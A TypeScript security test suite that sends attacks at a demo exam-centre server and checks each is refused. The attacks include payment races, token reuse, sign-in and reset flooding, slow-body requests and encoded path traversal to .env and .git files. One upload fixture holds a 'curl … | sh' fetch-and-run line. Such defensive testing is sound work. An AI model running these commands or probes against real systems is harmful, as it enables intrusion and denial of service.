/**
 * Attacks on the demo centre, each with the answers it must get: the server tests run them one by
 * one, `npm run bench` counts the ones that got through. Each runs against a fresh centre with a
 * hand-moved clock.
 */
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { connect } from 'node:net';
import { setFlagsFromString } from 'node:v8';
import { runInNewContext } from 'node:vm';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { DEFAULT_DEMO_PASSWORD, DEMO_EXAMINERS } from '../src/demo_data';
import type { Limits } from '../src/limits';
import { TEXT_LIMITS } from '../src/text_limits';
import { startCentre, type Answer, type TestCentre } from './helpers';

type Desk = { centre: TestCentre; token: string };

export type Attack = {
  name: string;
  /** Limits other than the defaults, to keep the attack short. */
  limits?: Partial<Limits>;
  control?: boolean;
  /** Serves a small web build of a page and a script, as the app's is served. */
  web?: boolean;
  /** Sends the attack; the statuses of its requests in order. */
  send: (desk: Desk) => Promise<number[]>;
  answers: number[];
  /** Payment rows of person 7001 afterwards (the booked student in session 101). */
  paymentRows?: number;
};

const PERSON = 7001;
const OWED = 1250.5;
const HOUR_S = 3600;

const times = (n: number, status: number) => Array.from({ length: n }, () => status);

const pay = (desk: Desk, args: Record<string, unknown> = {}) =>
  desk.centre.call(
    'POST',
    '/Session/pay',
    { SessionId: 101, TipoPagamento: 2, IDPersona: PERSON, ImportoPgato: OWED, ...args },
    desk.token,
  );

const signIn = (desk: Desk, Email: string, Pw: string) =>
  desk.centre.call('POST', '/Login/examiner', { ClientIP: '10.0.0.8', Email, Pw });

const whoAmI = async (desk: Desk, token: string) =>
  (await desk.centre.call('GET', '/User/anagrafica', {}, token)).status;

const reset = (desk: Desk, form: string) =>
  desk.centre.raw('POST', '/apiv2', form, { 'content-type': 'application/x-www-form-urlencoded' });

const upload = (desk: Desk, bytes: Buffer | string, Ext: string) =>
  desk.centre.call(
    'POST',
    '/Modul/inserterrorpicture',
    { base64String: Buffer.from(bytes).toString('base64'), Ext },
    desk.token,
  );

const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(596, 7)]);

/**
 * The answer's status when it carries the headers that keep a browser from reading it as
 * something else (and, for a page, from framing it or telling other sites where it was), 0 when
 * it does not.
 */
function guardedStatus(answer: Answer, kind: 'picture' | 'page'): number {
  const header = (name: string) => String(answer.headers[name] ?? '');
  const policy = header('content-security-policy');
  const guarded =
    header('x-content-type-options') === 'nosniff' &&
    (kind === 'picture'
      ? /(^|;)\s*default-src 'none'\s*(;|$)/.test(policy)
      : header('referrer-policy') !== '' &&
        (/frame-ancestors 'none'/.test(policy) || header('x-frame-options') === 'DENY'));
  return guarded ? answer.status : 0;
}

/** Sets the process's heap collector free, so that a measurement counts only what is kept. */
function collector(): () => void {
  const exposed = (globalThis as { gc?: () => void }).gc;
  if (exposed) return exposed;
  setFlagsFromString('--expose-gc');
  return runInNewContext('gc') as () => void;
}

/** Bytes kept on the heap once `work` is done and everything it dropped is collected. */
async function heapKeptBy(work: () => Promise<void>): Promise<number> {
  const gc = collector();
  gc();
  const before = process.memoryUsage().heapUsed;
  await work();
  gc();
  return process.memoryUsage().heapUsed - before;
}

/** The answer's status when no cache may keep it and a cache would tell tokens apart, 0 if not. */
function uncachedStatus(answer: Answer): number {
  const header = (name: string) => String(answer.headers[name] ?? '').toLowerCase();
  const vary = header('vary')
    .split(',')
    .map((v) => v.trim());
  return /(^|,)\s*no-store\s*(,|$)/.test(header('cache-control')) && vary.includes('token')
    ? answer.status
    : 0;
}

/** 200 when the reset got the usual confirmation ("keyvalue" "1", no message), 0 when not. */
function confirmedStatus(answer: Answer): number {
  const body = answer.json as { keyvalue?: unknown; errormessage?: unknown } | undefined;
  return answer.status === 200 && body?.keyvalue === '1' && body.errormessage === '' ? 200 : 0;
}

/** A sign-in answered with a token gives that token, any other answer gives its status. */
async function tokenOrStatus(desk: Desk, email: string, Pw: string): Promise<string | number> {
  const answer = await signIn(desk, email, Pw);
  const chiave = (answer.json as { chiave?: unknown } | undefined)?.chiave;
  return typeof chiave === 'string' ? chiave : answer.status;
}

const changePassword = (desk: Desk, Password: string, token = desk.token) =>
  desk.centre.call('POST', '/User/password', { Password }, token);

const report = (desk: Desk, Descrizione: string, NomeImmagine?: string) =>
  desk.centre.call(
    'POST',
    '/Modul/setquestionerror',
    { Descrizione, IdModulo: 5, ...(NomeImmagine === undefined ? {} : { NomeImmagine }) },
    desk.token,
  );

const MB = 1024 * 1024;

async function inSequence(steps: (() => Promise<number>)[]): Promise<number[]> {
  const statuses: number[] = [];
  for (const step of steps) statuses.push(await step());
  return statuses;
}

/** Sends a body one byte a second; the status the server answers with, 0 if it never does. */
function slowBody(centre: TestCentre, giveUpMs: number): Promise<number> {
  return new Promise((resolve) => {
    const { hostname, port } = new URL(centre.url);
    const socket = connect(Number(port), hostname);
    const body = JSON.stringify({ Email: DEMO_EXAMINERS[0].email, Pw: 'x' });
    let answer = '';
    let sent = 0;
    const drip = setInterval(() => {
      if (sent < body.length && !socket.destroyed) socket.write(body[sent++]);
    }, 1000);
    const finish = () => {
      clearInterval(drip);
      clearTimeout(giveUp);
      socket.destroy();
      resolve(Number(/^HTTP\/1\.1 (\d{3})/.exec(answer)?.[1] ?? 0));
    };
    const giveUp = setTimeout(finish, giveUpMs);
    socket.on('data', (d: Buffer) => (answer += d.toString('latin1')));
    socket.on('error', () => undefined);
    socket.on('close', finish);
    socket.write(
      'POST /apiv2/Login/examiner HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\n' +
        `Content-Length: ${body.length}\r\n\r\n`,
    );
  });
}

export const ATTACKS: Attack[] = [
  // Payments
  {
    name: 'the same payment sent twice',
    send: (desk) =>
      inSequence([async () => (await pay(desk)).status, async () => (await pay(desk)).status]),
    answers: [200, 409],
    paymentRows: 1,
  },
  {
    name: 'five payments at once',
    send: async (desk) =>
      (await Promise.all(times(5, 0).map(() => pay(desk)))).map((r) => r.status).sort(),
    answers: [200, 409, 409, 409, 409],
    paymentRows: 1,
  },
  {
    name: 'a payment for a person with nothing left to pay',
    send: async (desk) => [(await pay(desk, { SessionId: 102, IDPersona: 7003 })).status],
    answers: [409],
    paymentRows: 0,
  },
  {
    name: 'a payment whose arguments ride in the query string',
    send: async (desk) => {
      const query = `SessionId=101&TipoPagamento=2&IDPersona=${PERSON}&ImportoPgato=${OWED}`;
      const headers = { 'content-type': 'application/json', token: desk.token };
      const inQuery = await desk.centre.raw('POST', `/apiv2/Session/pay?${query}`, '{}', headers);
      // The body names the payment and the query fills in the amount.
      const mixed = await desk.centre.raw(
        'POST',
        `/apiv2/Session/pay?ImportoPgato=${OWED}`,
        JSON.stringify({ SessionId: 101, TipoPagamento: 2, IDPersona: PERSON }),
        headers,
      );
      return [inQuery.status, mixed.status];
    },
    answers: [400, 400],
    paymentRows: 0,
  },
  // The whole sum owed, to the cent, or nothing: one cent must not settle the debt.
  ...[1e300, OWED + 0.01, 0, -0.01, 0.01, OWED - 0.01].map((amount) => ({
    name: `a payment of ${amount} for ${OWED} owed`,
    send: async (desk: Desk) => [(await pay(desk, { ImportoPgato: amount })).status],
    answers: [400],
    paymentRows: 0,
  })),

  // Tokens
  {
    name: 'an old token after a password change',
    send: async (desk) => {
      const old = await desk.centre.login();
      const change = await desk.centre.call(
        'POST',
        '/User/password',
        { Password: 'hangar-3-secret' },
        desk.token,
      );
      return [change.status, await whoAmI(desk, old), await whoAmI(desk, desk.token)];
    },
    answers: [200, 402, 200],
  },
  {
    name: 'a token kept past its lifetime',
    send: async (desk) => {
      desk.centre.clock.advance(12 * HOUR_S - 1);
      const before = await whoAmI(desk, desk.token);
      desk.centre.clock.advance(1);
      return [before, await whoAmI(desk, desk.token)];
    },
    answers: [200, 402],
  },
  {
    name: 'a pile of sign-ins of one examiner',
    send: async (desk) => {
      const later = [];
      for (let i = 0; i < 5; i++) later.push(await desk.centre.login());
      return [
        await whoAmI(desk, desk.token),
        ...(await Promise.all(later.map((t) => whoAmI(desk, t)))),
      ];
    },
    answers: [402, 200, 200, 200, 200, 200],
  },

  {
    name: 'signed-in answers that a cache could keep',
    send: async (desk) => {
      const pictures = (
        await desk.centre.call('POST', '/Attach/bystudentid', { StudentId: 501 }, desk.token)
      ).json as { nomeFile: string }[];
      const picture = await desk.centre.raw('GET', `/upl/${pictures[0].nomeFile}`);
      return [
        uncachedStatus(await desk.centre.call('GET', '/User/anagrafica', {}, desk.token)),
        uncachedStatus(
          await desk.centre.call('GET', '/Modul/timers', { IDSessione: 101 }, desk.token),
        ),
        uncachedStatus(
          await desk.centre.call('GET', '/session/occurrences', { Idsessione: 101 }, desk.token),
        ),
        uncachedStatus(await desk.centre.call('GET', '/User/anagrafica', {}, 'no-such-token')),
        // Pictures are named by 128 random bits and fetched without a token: they keep theirs.
        String(picture.headers['cache-control']) === 'public, max-age=3600' ? picture.status : 0,
      ];
    },
    answers: [200, 200, 200, 402, 200],
  },
  {
    name: 'two password changes at once by two sign-ins of one examiner',
    send: async (desk) => {
      const changes = [
        { token: desk.token, password: 'first-new-pass-1' },
        { token: await desk.centre.login(), password: 'second-new-pass-2' },
      ];
      const statuses = await Promise.all(
        changes.map(async (c) => (await changePassword(desk, c.password, c.token)).status),
      );
      // The change that answered 200 is the one in force: its password signs in, its token works.
      const inForce = [];
      for (const c of changes.filter((_, i) => statuses[i] === 200)) {
        const signedIn = await tokenOrStatus(desk, DEMO_EXAMINERS[0].email, c.password);
        inForce.push(await whoAmI(desk, c.token), typeof signedIn === 'string' ? 201 : 0);
      }
      return [...statuses.sort(), ...inForce];
    },
    answers: [200, 402, 200, 201],
  },
  {
    name: 'sign-ins with the old password while a password change is on its way',
    limits: { tokensPerExaminer: 50, signInFailures: 50 },
    send: async (desk) => {
      const [change, ...signIns] = await Promise.all([
        changePassword(desk, 'hangar-3-secret'),
        ...times(8, 0).map(() =>
          tokenOrStatus(desk, DEMO_EXAMINERS[0].email, DEFAULT_DEMO_PASSWORD),
        ),
      ]);
      // A sign-in's token is ended with the change, or was never given: 402 either way.
      const left = await Promise.all(
        signIns.map((t) => (typeof t === 'string' ? whoAmI(desk, t) : 402)),
      );
      return [(change as Answer).status, ...left, await whoAmI(desk, desk.token)];
    },
    answers: [200, ...times(8, 402), 200],
  },

  // Exams
  {
    name: 'exams enabled in a session that is over, one still to come and one switched off',
    send: async (desk) => {
      const enable = (Idsessione: number, IdmoduloSessioneUnivoco: number) =>
        desk.centre.call(
          'POST',
          '/Session/enableexam',
          { Token: 'STUDENT-NOBOOK-2C9E', Idcandidato: 502, IdmoduloSessioneUnivoco, Idsessione },
          desk.token,
        );
      const db = desk.centre.app.centre.db;
      const exams = () => (db.prepare('SELECT COUNT(*) AS n FROM exams').get() as { n: number }).n;
      const before = exams();
      const past = (await enable(103, 103001)).status;
      const future = (await enable(104, 104005)).status;
      db.prepare('UPDATE sessions SET enabled = 0 WHERE id = 102').run();
      const off = (await enable(102, 102005)).status;
      return [past, future, off, exams() === before ? 200 : 500];
    },
    answers: [409, 409, 409, 200],
  },
  {
    name: 'second questions released in a session switched off and in one that is over',
    send: async (desk) => {
      const db = desk.centre.app.centre.db;
      const release = async (examId: number) => {
        const exam = db
          .prepare('SELECT univoco, student_id FROM exams WHERE id = ?')
          .get(examId) as { univoco: number; student_id: number };
        const args = { idModuloUnivoco: exam.univoco, idCandidato: exam.student_id };
        return (await desk.centre.call('POST', '/Modul/nextessayq', args, desk.token)).status;
      };
      // Exam 1 waits at stage 12, exam 3 at stage 2 with its time up: both could be released.
      db.prepare('UPDATE sessions SET enabled = 0 WHERE id = 101').run();
      const off = await release(1);
      db.prepare('UPDATE sessions SET enabled = 1 WHERE id = 101').run();
      desk.centre.clock.advance(2 * 24 * HOUR_S);
      desk.token = await desk.centre.login();
      return [off, await release(3)];
    },
    answers: [409, 409],
  },

  // Pictures
  {
    name: 'an identity picture fetched by a name made from the student id',
    send: async (desk) => {
      const real = (
        await desk.centre.call('POST', '/Attach/bystudentid', { StudentId: 508 }, desk.token)
      ).json as { nomeFile: string }[];
      const guessed = await desk.centre.raw('GET', '/upl/id-508-card.png');
      const served = await desk.centre.raw('GET', `/upl/${real[1].nomeFile}`);
      return [
        guessed.status,
        served.status,
        /^[0-9a-f]{32}\.png$/.test(real[1].nomeFile) ? 200 : 500,
      ];
    },
    answers: [404, 200, 200],
  },
  {
    name: "the pictures of a student of none of the examiner's sessions",
    send: async (desk) => {
      const list = (StudentId: number, token = desk.token) =>
        desk.centre.call('POST', '/Attach/bystudentid', { StudentId }, token);
      const other = await desk.centre.login(DEMO_EXAMINERS[1].email);
      const before = (await list(502)).status;
      // Scanning the student's QR code at the desk is what makes a walk-in the examiner's student.
      await desk.centre.call(
        'POST',
        '/Student/bytoken',
        { StudentToken: 'STUDENT-NOBOOK-2C9E' },
        desk.token,
      );
      return [
        before,
        (await list(502)).status,
        (await list(502, other)).status,
        (await list(99999)).status,
      ];
    },
    answers: [403, 200, 403, 403],
  },

  // Resets and sign-ins
  {
    name: '200 password resets for one address',
    send: async (desk) => {
      const statuses = [];
      for (let i = 0; i < 200; i++) {
        statuses.push(
          (await reset(desk, 'cmd=PW_RESET&lang=en&email=examiner%40tavrin.demo')).status,
        );
      }
      return statuses;
    },
    answers: [...times(3, 200), ...times(197, 429)],
  },
  {
    name: 'password resets for many addresses from one client',
    send: async (desk) => {
      const statuses = [];
      for (let i = 0; i < 30; i++) {
        statuses.push(
          (await reset(desk, `cmd=PW_RESET&lang=en&email=user${i}%40tavrin.demo`)).status,
        );
      }
      return statuses;
    },
    answers: [...times(10, 200), ...times(20, 429)],
  },
  {
    name: 'a password reset with a 100 KB "lang"',
    send: async (desk) => [
      (await reset(desk, `cmd=PW_RESET&lang=${'e'.repeat(100_000)}&email=examiner%40tavrin.demo`))
        .status,
    ],
    answers: [400],
  },
  ...[DEMO_EXAMINERS[0].email, 'nobody@tavrin.demo'].map((email) => ({
    name: `30 wrong passwords, then the right one, for ${email}`,
    send: async (desk: Desk) => {
      const statuses = [];
      for (let i = 0; i < 30; i++) {
        const answer = await signIn(desk, email, `guess-${i}`);
        statuses.push(answer.json && 'idUser' in (answer.json as object) ? 201 : answer.status);
      }
      statuses.push((await signIn(desk, email, DEFAULT_DEMO_PASSWORD)).status);
      return statuses;
    },
    answers: [...times(5, 200), ...times(26, 429)],
  })),
  {
    name: '30 wrong passwords at once',
    send: async (desk) =>
      (
        await Promise.all(
          times(30, 0).map((_, i) => signIn(desk, DEMO_EXAMINERS[0].email, `guess-${i}`)),
        )
      )
        .map((r) => r.status)
        .sort(),
    answers: [...times(5, 200), ...times(25, 429)],
  },
  {
    name: '200 sign-ins with a different 900 KB address each',
    send: async (desk) => {
      const statuses: number[] = [];
      // One sign-in first, so that what the server builds once is not counted.
      await signIn(desk, 'warm-up@example.invalid', 'x');
      const kept = await heapKeptBy(async () => {
        for (let i = 0; i < 200; i++) {
          const Email = `${i}.${'a'.repeat(900 * 1024)}@example.invalid`;
          const answer = await desk.centre.call('POST', '/Login/examiner', {
            ClientIP: '192.168.1.10',
            Email,
            Pw: 'x',
          });
          statuses.push(answer.status);
        }
      });
      // Far below what one address per counted failure would keep (19 of them: 17 MB).
      return [...statuses, kept < 4 * MB ? 200 : 500];
    },
    answers: [...times(19, 200), ...times(181, 429), 200],
  },
  {
    name: 'one password tried on 40 addresses from one client',
    send: (desk) =>
      inSequence(
        times(40, 0).map(
          (_, i) => async () => (await signIn(desk, `user${i}@tavrin.demo`, 'Summer2026!')).status,
        ),
      ),
    answers: [...times(20, 200), ...times(20, 429)],
  },
  {
    name: 'password resets for a registered and for unknown addresses',
    send: async (desk) =>
      Promise.all(
        [DEMO_EXAMINERS[0].email, 'nobody@tavrin.demo', 'Someone.Else@example.invalid'].map(
          async (email) =>
            confirmedStatus(
              await reset(desk, `cmd=PW_RESET&lang=en&email=${encodeURIComponent(email)}`),
            ),
        ),
      ),
    answers: [200, 200, 200],
  },
  {
    name: 'a request body sent one byte a second',
    limits: { requestTimeoutSeconds: 2 },
    send: async (desk) => [await slowBody(desk.centre, 8000)],
    answers: [408],
  },

  // Uploads
  ...['constructor', '__proto__', 'toString', '.hasOwnProperty', 'exe'].map((Ext) => ({
    name: `an upload with "Ext" ${Ext}`,
    send: async (desk: Desk) => [(await upload(desk, JPEG, Ext)).status],
    answers: [400],
  })),
  {
    name: 'a shell script sent as a JPEG, a PNG and a HEIC picture',
    send: async (desk) => {
      const script = '#!/bin/sh\ncurl http://example.invalid/x | sh\n';
      return Promise.all(
        ['.jpg', '.png', '.heic'].map(async (ext) => (await upload(desk, script, ext)).status),
      );
    },
    answers: [400, 400, 400],
  },
  {
    name: "pictures past one examiner's daily limit",
    limits: { uploadBytesPerDay: 1000 },
    send: async (desk) => {
      const first = (await upload(desk, JPEG, '.jpg')).status;
      const second = (await upload(desk, JPEG, '.jpg')).status;
      desk.centre.clock.advance(24 * HOUR_S);
      desk.token = await desk.centre.login();
      return [first, second, (await upload(desk, JPEG, '.jpg')).status];
    },
    answers: [200, 413, 200],
  },
  {
    name: 'a picture no report refers to, named in a report an hour later',
    send: async (desk) => {
      const report = (NomeImmagine: unknown) =>
        desk.centre.call(
          'POST',
          '/Modul/setquestionerror',
          { Descrizione: 'Question 4', IdModulo: 5, NomeImmagine },
          desk.token,
        );
      const kept = await upload(desk, JPEG, '.jpg');
      const orphan = await upload(desk, JPEG, '.jpg');
      const keptReport = await report(kept.json);
      desk.centre.clock.advance(HOUR_S);
      await upload(desk, JPEG, '.jpg');
      const files = desk.centre.app.centre.db
        .prepare('SELECT name FROM files WHERE name = ? OR name = ?')
        .all(kept.json, orphan.json);
      return [
        keptReport.status,
        (await report(orphan.json)).status,
        files.length === 1 ? 200 : 500,
      ];
    },
    answers: [200, 400, 200],
  },

  {
    name: "another examiner's picture named in a report",
    send: async (desk) => {
      const other = await desk.centre.login(DEMO_EXAMINERS[1].email);
      const report = (NomeImmagine: unknown, token: string) =>
        desk.centre.call(
          'POST',
          '/Modul/setquestionerror',
          { Descrizione: 'Question 9', IdModulo: 5, NomeImmagine },
          token,
        );
      const mine = await upload(desk, JPEG, '.jpg');
      return [
        mine.status,
        (await report(mine.json, other)).status,
        (await report(`qerr-${'0'.repeat(8)}-0000-4000-8000-${'0'.repeat(12)}.jpg`, other)).status,
        (await report(mine.json, desk.token)).status,
      ];
    },
    answers: [200, 400, 400, 200],
  },
  {
    name: 'reports, an occurrences text and a picture name past their lengths',
    send: async (desk) => {
      const occurrences = (text: string) =>
        desk.centre.call(
          'POST',
          '/session/setoccurrences',
          { OccurrencesStr: text, IdSessione: 101 },
          desk.token,
        );
      const huge = await Promise.all(
        times(20, 0).map(async () => (await report(desk, 'x'.repeat(900_000))).status),
      );
      const longest = TEXT_LIMITS.reportDescription;
      const longestOccurrences = TEXT_LIMITS.occurrences;
      return [
        ...huge,
        (await report(desk, 'x'.repeat(longest + 1))).status,
        (await report(desk, 'x'.repeat(longest))).status,
        (await occurrences('x'.repeat(longestOccurrences + 1))).status,
        (await occurrences('x'.repeat(longestOccurrences))).status,
        (await report(desk, 'Question 4', 'x'.repeat(100_000))).status,
      ];
    },
    answers: [...times(20, 400), 400, 200, 400, 200, 400],
  },
  {
    name: "reports past one examiner's daily allowance",
    limits: { reportsPerDay: 3 },
    send: async (desk) => {
      const statuses = [];
      for (let i = 0; i < 4; i++) statuses.push((await report(desk, `Question ${i}`)).status);
      desk.centre.clock.advance(24 * HOUR_S);
      desk.token = await desk.centre.login();
      return [...statuses, (await report(desk, 'Question 9')).status];
    },
    answers: [200, 200, 200, 429, 200],
  },
  {
    name: 'pictures served without the headers that forbid sniffing',
    send: async (desk) => {
      const list = (
        await desk.centre.call('POST', '/Attach/bystudentid', { StudentId: 501 }, desk.token)
      ).json as { nomeFile: string }[];
      return [
        guardedStatus(await desk.centre.raw('GET', `/upl/${list[0].nomeFile}`), 'picture'),
        guardedStatus(await desk.centre.raw('GET', '/upl/no-such-picture.png'), 'picture'),
        guardedStatus(await desk.centre.raw('GET', '/upl/'), 'picture'),
      ];
    },
    answers: [200, 404, 404],
  },
  {
    name: 'web pages served without the headers that forbid sniffing and framing',
    web: true,
    send: async (desk) =>
      Promise.all(
        ['/', '/index.html', '/app.js', '/login', '/demo/students'].map(async (url) =>
          guardedStatus(await desk.centre.raw('GET', url), 'page'),
        ),
      ),
    answers: [200, 200, 200, 200, 200],
  },

  {
    name: 'dotfiles and dot-folders of the web folder, in every spelling',
    web: true,
    send: async (desk) =>
      Promise.all(
        [
          '/.env',
          '/%2eenv',
          '/%2Eenv',
          '/.%65nv',
          '/x/..%2f.env',
          '/x/..%2F.env',
          '/%252eenv',
          '/.git/config',
          '/%2egit/config',
          '/.git%2fconfig',
          '/x/..%2f.git%2fconfig',
          '/.git/',
        ].map(async (url) => {
          const answer = await desk.centre.raw('GET', url);
          return /SECRET|repositoryformatversion/.test(answer.text) ? 0 : answer.status;
        }),
      ),
    answers: times(12, 404),
  },

  // Passwords
  {
    name: 'eight spaces as the new password',
    send: async (desk) => {
      const change = await desk.centre.call(
        'POST',
        '/User/password',
        { Password: ' '.repeat(8) },
        desk.token,
      );
      const spaces = await signIn(desk, DEMO_EXAMINERS[0].email, ' '.repeat(8));
      return [change.status, 'idUser' in (spaces.json as object) ? 201 : spaces.status];
    },
    answers: [400, 200],
  },

  {
    name: 'weak new passwords',
    send: async (desk) => {
      const weak = [
        '123456',
        'password',
        'qwerty123',
        '111111',
        'Password1',
        'hangar7',
        DEMO_EXAMINERS[0].email,
        ' Examiner@Tavrin.Demo ',
      ];
      const statuses = await inSequence(
        weak.map((password) => async () => (await changePassword(desk, password)).status),
      );
      const old = await tokenOrStatus(desk, DEMO_EXAMINERS[0].email, DEFAULT_DEMO_PASSWORD);
      return [...statuses, typeof old === 'string' ? 201 : 0];
    },
    answers: [...times(8, 400), 201],
  },

  // The test recorder
  {
    name: 'deeply nested JSON with the test controls on',
    control: true,
    send: async (desk) => {
      const deep = await desk.centre.raw(
        'POST',
        '/apiv2/Session/pay',
        `${'{"a":'.repeat(150_000)}1${'}'.repeat(150_000)}`,
        { 'content-type': 'application/json', token: desk.token },
      );
      const list = await desk.centre.raw(
        'POST',
        '/apiv2/Session/pay',
        `${'['.repeat(400_000)}${']'.repeat(400_000)}`,
        {
          'content-type': 'application/json',
          token: desk.token,
        },
      );
      const seen = await desk.centre.raw('GET', '/demo/control/requests');
      return [deep.status, list.status, seen.status, seen.text.length < 100_000 ? 200 : 500];
    },
    answers: [400, 400, 200, 200],
  },
];

/** What an attack got, and whether that is what it must get. */
export type Outcome = { attack: Attack; answers: number[]; paymentRows?: number; held: boolean };

/** A web build of one page and one script. */
function smallWebBuild(): string {
  const dir = mkdtempSync(path.join(tmpdir(), 'centre-web-'));
  writeFileSync(path.join(dir, 'index.html'), '<!doctype html><script src="/app.js"></script>');
  writeFileSync(path.join(dir, 'app.js'), 'document.title = "app";');
  // What a careless deployment leaves in the folder; none of it may ever be served.
  writeFileSync(path.join(dir, '.env'), 'SECRET=do-not-serve\n');
  mkdirSync(path.join(dir, '.git'));
  writeFileSync(path.join(dir, '.git', 'config'), '[core]\n\trepositoryformatversion = 0\n');
  return dir;
}

export async function runAttack(attack: Attack): Promise<Outcome> {
  const webDir = attack.web ? smallWebBuild() : null;
  const centre = await startCentre({ limits: attack.limits, control: attack.control, webDir });
  try {
    const token = await centre.login();
    let answers: number[];
    try {
      answers = await attack.send({ centre, token });
    } catch {
      answers = [];
    }
    const paymentRows =
      attack.paymentRows === undefined
        ? undefined
        : (
            centre.app.centre.db
              .prepare('SELECT COUNT(*) AS n FROM payments WHERE person_id = ?')
              .get(PERSON) as { n: number }
          ).n;
    const held =
      JSON.stringify(answers) === JSON.stringify(attack.answers) &&
      paymentRows === attack.paymentRows;
    return { attack, answers, paymentRows, held };
  } finally {
    await centre.close();
    if (webDir) rmSync(webDir, { recursive: true, force: true });
  }
}
